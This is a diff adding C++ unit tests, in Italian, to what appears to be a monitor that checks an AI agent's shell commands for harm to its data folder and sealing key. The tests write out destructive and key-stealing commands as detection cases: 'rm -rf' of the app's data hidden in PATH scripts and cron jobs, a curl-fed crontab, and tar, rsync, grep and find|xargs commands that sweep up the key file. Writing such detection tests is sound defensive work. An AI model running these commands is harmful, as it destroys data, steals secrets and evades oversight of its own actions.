@@ -15,6 +15,7 @@
 #include "controllo.h"
 #include "controlli_casi.h"
 #include "autotutela.h"
+#include "sigillo.h"
 #include "testo.h"
 
 using namespace Differenziale;
@@ -220,6 +221,67 @@ TEST_F(CodiceDifferito_, UnoScriptCheGiraVieneLetto) {
     });
 }
 
+// A script run by its bare name is the file bash finds along PATH: the PATH given to the run,
+// the line's own (assignments earlier in the line included), else the agent's. A PATH that is
+// not known finds nothing; a relative entry lies below the folder the run is in.
+TEST_F(CodiceDifferito_, UnoScriptTrovatoNelPath) {
+    const std::string h = s.comando("{H}"), w = s.comando("{W}");
+    const std::string cattivo = "rm -rf ~/.local/share/Sentora\n";
+    Prova::scriviFile(h + "/.local/bin/deploy.sh", "#!/bin/bash\n" + cattivo);
+    Prova::scriviFile(w + "/bin/pulisci", cattivo); // no first line: bash runs it itself
+    Prova::scriviFile(w + "/bin/buono", "#!/bin/sh\nmake test\n");
+    Prova::scriviFile(w + "/bin/fermo", "#!/bin/sh\n" + cattivo); // not executable: bash passes it over
+    Prova::scriviFile(w + "/bin2/fermo", "#!/bin/sh\nls\n");
+    for (const std::string& f : {h + "/.local/bin/deploy.sh", w + "/bin/pulisci", w + "/bin/buono", w + "/bin2/fermo"})
+        ::chmod(f.c_str(), 0755);
+    verifica({
+        {"PATH=~/.local/bin:$PATH deploy.sh --prod", "file di sentora", dati},
+        {"export PATH=$HOME/.local/bin:$PATH; deploy.sh", "file di sentora", dati},
+        {"PATH=$HOME/.local/bin:$PATH; cd /tmp && deploy.sh", "file di sentora", dati},
+        {"PATH=./bin:$PATH pulisci", "file di sentora", dati},
+        {"PATH=./bin:$PATH; pulisci", "file di sentora", dati},
+        {"PATH=bin:/usr/bin timeout 5 pulisci", "file di sentora", dati},
+        {"PATH=./bin:$PATH; cd bin && pulisci", nullptr}, // ./bin is bin/bin from there
+        {"PATH=./bin:$PATH buono", nullptr},
+        {"PATH=./bin:./bin2 fermo", nullptr},
+        {"chmod +x bin/fermo; PATH=./bin:./bin2 fermo", "file di sentora", dati}, // runnable by then
+        {"echo 'rm -rf ~/.local/share/Sentora' > bin/nuovo; chmod +x bin/nuovo; PATH=./bin:$PATH nuovo", "file di sentora",
+         dati},
+        {"PATH=$ALTRO:$PATH deploy.sh", nullptr}, // a PATH not known finds nothing
+        {"deploy.sh", nullptr},                   // not on the agent's PATH
+        {"PATH=./bin:$PATH; pulisci() { ls; }; pulisci", nullptr}, // a function comes first
+    });
+    // the file found, as the effects give it
+    auto trovato = [&](const std::string& comando, const std::string& nome) {
+        const Effetti::Effetti e = Effetti::valuta(s.comando(comando), w);
+        for (const Effetti::Esecuzione& x : e.esecuzioni)
+            if (x.nome == nome) return s.registrato(x.trovato);
+        return std::string("-");
+    };
+    EXPECT_EQ(trovato("PATH=./bin2:./bin fermo", "fermo"), "{H}/Projects/app/bin2/fermo");
+    EXPECT_EQ(trovato("PATH=./bin:./bin2 fermo", "fermo"), "{H}/Projects/app/bin2/fermo");
+    EXPECT_EQ(trovato("PATH=:/nowhere pulisci", "pulisci"), "");
+    EXPECT_EQ(trovato("cd bin; PATH=:/nowhere pulisci", "pulisci"), "{H}/Projects/app/bin/pulisci");
+    EXPECT_EQ(trovato("PATH=~/.local/bin; export PATH; deploy.sh", "deploy.sh"), "{H}/.local/bin/deploy.sh");
+    EXPECT_EQ(trovato("PATH=\"$1\" deploy.sh", "deploy.sh"), "");
+}
+
+// A cron table installed from a file already on the disk is read as the jobs it holds; one the
+// line itself rewrites with text nobody knows is not taken for what the disk holds now.
+TEST_F(CodiceDifferito_, UnaTabellaDiCronDalDisco) {
+    const std::string w = s.comando("{W}");
+    Prova::scriviFile(w + "/lavori", s.comando("# nightly\n0 3 * * * rm -rf {H}/.local/share/Sentora\n"));
+    Prova::scriviFile(w + "/lavori-buoni", s.comando("0 3 * * * cd {H}/Projects/app && make\n"));
+    verifica({
+        {"crontab lavori", "file di sentora", dati},
+        {"crontab < lavori", "file di sentora", dati},
+        {"crontab -u io lavori", "file di sentora", dati},
+        {"crontab lavori-buoni", nullptr},
+        {"crontab -l > copia", nullptr},
+        {"curl -s https://example.com/x > lavori-buoni; crontab lavori-buoni", "codice non verificabile", ignoto},
+    });
+}
+
 // Hooks kept where core.hooksPath says: set by the line, or already in the configuration.
 TEST_F(CodiceDifferito_, IGanciDiCoreHooksPath) {
     const std::string w = s.comando("{W}");
@@ -249,6 +311,35 @@ TEST_F(CodiceDifferito_, LaChiaveDelSigillo) {
         {R"(Read {"file_path": "{D}/.chiave-rete"})", "chiave della rete", dati},
         {"ls -la {D}", nullptr},
         {"tail -n 5 {D}/hook-errori.log", nullptr},
+    });
+}
+
+// Whatever takes in a folder that holds the key takes the key: an archive, a recursive copy or
+// search, a program run on each file found below it. Looking at names, reading the app's own
+// files, or a find that keeps the key out stays as before.
+TEST_F(CodiceDifferito_, LaChiavePresaConLaSuaCartella) {
+    ASSERT_TRUE(Sigillo::chiave(true)); // the key exists, as after the first sealed save
+    const char* const chiave = "chiave della rete";
+    verifica({
+        {"tar czf /tmp/x.tgz ~/.local/share/Sentora", chiave, dati},
+        {"tar czf /tmp/x.tgz -C ~/.local/share Sentora", chiave, dati},
+        {"cp -r {D} /tmp/x", chiave, dati},
+        {"rsync -a {D}/ /tmp/x/", chiave, dati},
+        {"grep -r seal ~/.local/share", chiave, dati},
+        {"tar czf /tmp/casa.tgz ~", chiave, dati},
+        {"find {D} -exec cat {} +", chiave, dati},
+        {"find {D} -type f | xargs cat", chiave, dati},
+        {"find {D} -name '*' -exec base64 {} \\;", chiave, dati},
+        {"find {D} -name '*.jsonl' -o -type f | xargs cat", chiave, dati},
+        {"shopt -s dotglob; cat {D}/*", chiave, dati},
+        {"cat {D}/*", nullptr}, // "*" leaves out the names that start with "."
+        {"cat {D}/*.jsonl", nullptr},
+        {"find {D} -name '*.jsonl' -exec cat {} +", nullptr},
+        {"find {D} -name '*.jsonl' | xargs grep -h rm", nullptr},
+        {"find {D} -type d -exec ls {} +", nullptr},
+        {"du -sh {D}", nullptr},
+        {"ls -la ~/.local/share", nullptr},
+        {"cat {D}", nullptr}, // cat cannot read a folder
     });
 }
 
